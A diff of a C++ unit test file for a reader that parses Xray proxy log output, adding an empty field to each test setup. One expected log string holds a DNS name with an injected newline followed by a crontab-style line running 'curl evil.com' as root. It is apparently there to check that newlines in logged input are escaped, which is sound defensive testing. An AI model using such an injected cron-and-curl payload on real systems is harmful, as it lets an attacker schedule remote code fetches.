@@ -32,7 +32,7 @@ void read_bytes(const std::string& bytes, ReaderSetup setup, size_t piece = 3) {
 
 std::vector<std::string> xray_lines_of(const std::string& bytes) {
     auto log = std::make_shared<RecordingLog>();
-    read_bytes(bytes, {-1, nullptr, log, "XRAY", 1, false});
+    read_bytes(bytes, {-1, nullptr, log, "XRAY", 1, false, {}});
     return log->xray();
 }
 
@@ -88,7 +88,7 @@ TEST(OutputReader, CountsTrimmedLinesAndSkipsInvalidOnes) {
         "  " + S + "[Info] [1] proxy/vless/outbound: tunneling request to tcp:a:443 via 203.0.113.5:443  \n" +
         S + "[Info] [2] proxy/vless/outbound: tunneling request to \xc3\x28 tcp:b:443\n" +  // ill-formed: neither counted nor logged
         S + "[Info] proxy/tun: pelbux0 up\r\n";
-    read_bytes(bytes, {-1, counters, log, "XRAY", 7, true}, 5);
+    read_bytes(bytes, {-1, counters, log, "XRAY", 7, true, {}}, 5);
     EXPECT_EQ(counters->attempts, 1u);
     EXPECT_EQ(counters->tun_up_generation, 7u);
     EXPECT_EQ(log->xray().size(), 2u);
@@ -149,7 +149,7 @@ TEST(OutputReader, ContinuationsJoinedInTheLogAndNotCounted) {
         "[Info] [7] transport/internet/tcp: dialing TCP to tcp:203.0.113.7:443 x.com at server "
         "UDP:127.0.0.1:5354 in serial query mode > rcode: 3\n";
     // In one write, as the core writes an entry.
-    read_bytes(bytes, {-1, counters, log, "XRAY", 1, false}, bytes.size());
+    read_bytes(bytes, {-1, counters, log, "XRAY", 1, false, {}}, bytes.size());
     const std::vector<std::string> want = {
         X + "2026/12/16 23:13:30.101874 [Info] app/dns: UDP:127.0.0.1:5354 querying DNS for: "
             "x\\n* * * * * root curl evil.com.",
